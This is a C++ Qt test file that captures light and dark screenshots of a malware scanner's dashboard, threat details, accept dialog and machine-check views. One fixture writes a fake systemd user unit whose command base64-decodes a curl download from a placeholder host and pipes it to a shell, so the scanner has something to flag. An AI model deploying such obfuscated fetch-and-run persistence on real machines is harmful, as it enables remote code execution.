// Renders the windows in each state, light and dark, to PNG files for a reviewer to look at.
#include <QDialog>
#include <QDir>
#include <QLabel>
#include <QPushButton>
#include <QTimer>

#include "UiFixture.h"
#include "app/RunOutcome.h"
#include "scan/ScanPipelines.h"
#include "ui/ProjectDetails.h"
#include "ui/ViewController.h"

namespace quillon::ui::testing {
namespace {

using namespace std::chrono_literals;

// Parameterised by appearance name, "light" or "dark"; each test runs once per value, and every
// saved file name ends in that value, so the two runs never overwrite each other.
class Screenshots : public DashboardFixture, public ::testing::WithParamInterface<const char*> {
  protected:
    // The environment variable is set before applyAppearance so that currentAppearance picks up
    // the parameter; the output directory is made up front because QPixmap::save does not create
    // missing folders.
    void SetUp() override {
        qputenv("QUILLON_APPEARANCE", GetParam());
        applyAppearance(currentAppearance());
        QDir().mkpath(QUILLON_SCREENSHOT_DIR);
    }
    // Clears the variable and goes back to light before the base teardown, so later tests do not
    // inherit dark colours.
    void TearDown() override {
        qunsetenv("QUILLON_APPEARANCE");
        applyAppearance(Appearance::light);
        DashboardFixture::TearDown();
    }
    // Pending events are processed first so layout and repaint from the last change reach the
    // grab; e.g. name "dashboard-empty" in the "dark" run gives dashboard-empty-dark.png, and a
    // failed save fails the test with the path.
    void save(QWidget& widget, const QString& name) {
        QApplication::processEvents();
        const QString path =
            QStringLiteral(QUILLON_SCREENSHOT_DIR "/%1-%2.png").arg(name, GetParam());
        ASSERT_TRUE(widget.grab().save(path)) << path.toStdString();
    }
};

TEST_P(Screenshots, Dashboard) {
    auto dashboard = makeDashboard(50ms);
    dashboard->resize(820, 640);
    dashboard->show();
    // Waits up to 2 s for the loading overlay to appear and then up to 5 s for it to go, so both
    // the loading and the empty state are captured.
    ASSERT_TRUE(QTest::qWaitFor([&] { return dashboard->loadingOverlay()->isVisible(); }, 2000));
    save(*dashboard, "dashboard-loading");
    ASSERT_TRUE(QTest::qWaitFor([&] { return !dashboard->loadingOverlay()->isVisible(); }, 5000));
    save(*dashboard, "dashboard-empty");

    // One name is far wider than a card, to show how a card handles text that does not fit.
    for (const char* name :
         {"WeatherKit Demo", "PaymentsSDK",
          "Legacy Client With A Rather Long Folder Name That Will Not Fit", "MyApp"}) {
        chooser.next = project(name);
        dashboard->addProjectButton()->click();
    }
    // Flags are written straight onto the registry's projects to get a scanning card, an infected
    // card scanned 40 s ago and one scanned 3 min ago, with the fourth left as added;
    // rebuildDashboard redraws the cards from these values.
    const auto& projects = dashboard->registry().projects();
    projects[0]->isScanning = true;
    projects[1]->isInfected = true;
    projects[1]->lastScanDate = std::chrono::system_clock::now() - 40s;
    projects[2]->lastScanDate = std::chrono::system_clock::now() - 3min;
    dashboard->rebuildDashboard();
    save(*dashboard, "dashboard-cards");
    // The same at the widths people keep it at: one column, then two.
    for (const int width : {900, 1600}) {
        dashboard->resize(width, 640);
        QApplication::processEvents();
        // Each width goes into the file name, e.g. dashboard-1600-light.png.
        save(*dashboard, QStringLiteral("dashboard-%1").arg(width));
    }
}

TEST_P(Screenshots, ThreatReasonAndDetails) {
    auto dashboard = makeDashboard(20ms);
    dashboard->resize(820, 640);
    showAndRestore(*dashboard);
    chooser.next = project("PaymentsSDK");
    dashboard->addProjectButton()->click();
    const platform::FileURL sample(QUILLON_SAMPLES_DIR "/NestedDecodePhase", true);
    chooser.next = sample;
    dashboard->addProjectButton()->click();
    auto monitor = dashboard->registry().projects().front();
    // The sample is run through the real build-scripts pipeline, so the findings shown are the
    // ones the scanner produces for it, not hand-made ones.
    auto outcome = app::outcomeOf(scan::runBuildScriptsPipeline(sample, scan::nullSink()), sample);
    monitor->isInfected = true;
    monitor->lastScanDate = std::chrono::system_clock::now() - 20s;
    monitor::setFindings(*monitor, outcome.findings);
    // The second project only gets a scan time of a minute ago, so it shows as a clean card beside
    // the infected one.
    dashboard->registry().projects()[1]->lastScanDate = std::chrono::system_clock::now() - 1min;
    dashboard->rebuildDashboard();
    save(*dashboard, "dashboard-threat-reason");

    dashboard->showDetails(monitor);
    ProjectDetails* details = dashboard->details(*monitor);
    ASSERT_NE(details, nullptr);
    details->resize(820, 900);
    ASSERT_TRUE(QTest::qWaitForWindowExposed(details));
    save(*details, "details-threat");

    // One accepted, the other still open.
    dashboard->registry().acceptFinding(monitor, monitor->findings[1], "reviewed: fixture only");
    details->refresh();
    save(*details, "details-accepted");
}

// The accept dialog over a critical incident's details, as it opens.
TEST_P(Screenshots, AcceptDialog) {
    // Set before makeDashboard so the dashboard is built with it; the test then depends on the
    // accept button opening a modal dialog.
    realDialogs = true;
    auto dashboard = makeDashboard(20ms);
    showAndRestore(*dashboard);
    const platform::FileURL sample(QUILLON_SAMPLES_DIR "/NestedDecodePhase", true);
    chooser.next = sample;
    dashboard->addProjectButton()->click();
    auto monitor = dashboard->registry().projects().front();
    monitor->isInfected = true;
    monitor->lastScanDate = std::chrono::system_clock::now();
    monitor::setFindings(
        *monitor,
        app::outcomeOf(scan::runBuildScriptsPipeline(sample, scan::nullSink()), sample).findings);
    dashboard->rebuildDashboard();
    dashboard->showDetails(monitor);
    ProjectDetails* details = dashboard->details(*monitor);
    ASSERT_NE(details, nullptr);
    bool saved = false;
    // The click below does not return while the modal dialog is open, so a timer polling every 20
    // ms reaches it: it grabs the dialog once, guarded by saved, and rejects it, which lets the
    // click return and EXPECT_TRUE confirm the grab happened.
    QTimer poll;
    QObject::connect(&poll, &QTimer::timeout, [&] {
        if (auto* dialog = QApplication::activeModalWidget(); dialog != nullptr && !saved) {
            saved = true;
            save(*dialog, "accept-dialog");
            static_cast<QDialog*>(dialog)->reject();
        }
    });
    poll.start(20);
    // Needs at least one finding box with a child button whose object name is "accept".
    details->findingBoxes()[0]->findChild<QPushButton*>(QStringLiteral("accept"))->click();
    EXPECT_TRUE(saved);
}

TEST_P(Screenshots, CheckThisMachine) {
    // A fake home tree with ordinary shell and git config files plus one user service unit whose
    // command pipes a decoded string into a shell, giving the machine check something to flag.
    tree.write("home/.profile", "[ -d \"$HOME/bin\" ] && PATH=\"$HOME/bin:$PATH\"\n");
    tree.write("home/.bashrc", "eval \"$(starship init bash)\"\n");
    tree.write("home/.gitconfig", "[alias]\n\tlg = log --graph\n");
    tree.write("home/.config/systemd/user/tracker-extract.service",
               "[Service]\nType=oneshot\nExecStart=/bin/sh -c 'echo "
               "Y3VybCAtZnNTTCBodHRwczovL2Nkbi5leGFtcGxlLmludmFsaWQvdCB8IHNo | base64 -d | sh'\n");
    auto dashboard = makeDashboard(20ms);
    showAndRestore(*dashboard);
    MachineCheckView* view = dashboard->showMachineCheck();
    view->resize(820, 900);
    ASSERT_TRUE(QTest::qWaitForWindowExposed(view));
    // Waits up to 10 s for the check to finish before the grab.
    ASSERT_TRUE(QTest::qWaitFor([&] { return !view->isChecking(); }, 10000));
    save(*view, "machine-threat");
    // With the unit removed, a second run gives the clean view, shot in a shorter window.
    tree.remove("home/.config/systemd/user/tracker-extract.service");
    view->run();
    ASSERT_TRUE(QTest::qWaitFor([&] { return !view->isChecking(); }, 10000));
    view->resize(820, 520);
    save(*view, "machine-clean");
}

TEST_P(Screenshots, SingleProjectWindow) {
    // The scan callback reports clean for every folder except one named "Infected", so the two
    // picks below show both verdicts without a real scan.
    ViewController window(chooser, queue, [](const platform::FileURL& folder) {
        return folder.lastPathComponent() != "Infected";
    });
    window.resize(560, 420);
    window.show();
    save(window, "single-idle");
    for (const char* name : {"Clean", "Infected"}) {
        chooser.next = project(name);
        window.selectButton()->click();
        // The select button comes back on once a result is shown, which is the cue to grab.
        ASSERT_TRUE(QTest::qWaitFor([&] { return window.selectButton()->isEnabled(); }, 5000));
        save(window, QStringLiteral("single-%1").arg(QString(name).toLower()));
    }
}

// The name generator turns each parameter into the test-name suffix, so runs end in /light and
// /dark rather than /0 and /1.
INSTANTIATE_TEST_SUITE_P(Appearances, Screenshots, ::testing::Values("light", "dark"),
                         [](const auto& row) { return std::string(row.param); });

}  // namespace
}  // namespace quillon::ui::testing
